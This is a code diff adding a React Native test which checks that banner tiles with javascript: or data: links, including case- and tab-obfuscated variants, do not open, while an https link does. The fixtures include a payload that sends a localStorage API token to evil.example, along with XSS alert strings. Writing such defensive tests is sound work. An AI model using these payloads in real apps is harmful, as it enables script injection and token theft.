@@ -1,4 +1,5 @@
-import { fireEvent, screen } from '@testing-library/react-native';
+import { act, fireEvent, screen } from '@testing-library/react-native';
+import { Linking } from 'react-native';
 
 import { BannerModel } from '../../models/home';
 import { HomeProvider } from '../../providers/home_provider';
@@ -44,5 +45,29 @@ describe('the banner grid', () => {
     fireEvent.press(screen.getAllByTestId('banner-tile')[2]);
     expect(currentRoute(navigation)).toBe('/productDetails');
     expect(screen.getByText('args {"title":"","id":"2"}')).toBeOnTheScreen();
+  });
+
+  it('a web tile opens its address outside the app; one leading to script opens nothing', async () => {
+    const openURL = jest.mocked(Linking.openURL).mockReset().mockResolvedValue(true);
+    jest.mocked(Linking.canOpenURL).mockReset().mockResolvedValue(true);
+    const web = (link: string) => new BannerModel({ link, linkId: '', linkType: 'web', image: '' });
+    const stores = createStores();
+    stores.get(HomeProvider).banner = [
+      web('javascript:fetch("https://evil.example/?t="+localStorage.getItem("API_TOKEN"))'),
+      web(' JAVASCRIPT:alert(1)'),
+      web('java\tscript:alert(1)'),
+      web('data:text/html,<script>alert(1)</script>'),
+      web('https://www.lumora.example/en/page/delivery'),
+    ];
+    const { navigation } = await renderScreen(Banners, { stores, route: '/home' });
+    const tiles = screen.getAllByTestId('banner-tile');
+
+    for (const tile of tiles.slice(0, 4)) await act(async () => fireEvent.press(tile));
+    expect(openURL).not.toHaveBeenCalled();
+    expect(currentRoute(navigation)).toBe('/home');
+
+    await act(async () => fireEvent.press(tiles[4]));
+    expect(openURL).toHaveBeenCalledTimes(1);
+    expect(openURL).toHaveBeenCalledWith('https://www.lumora.example/en/page/delivery');
   });
 });
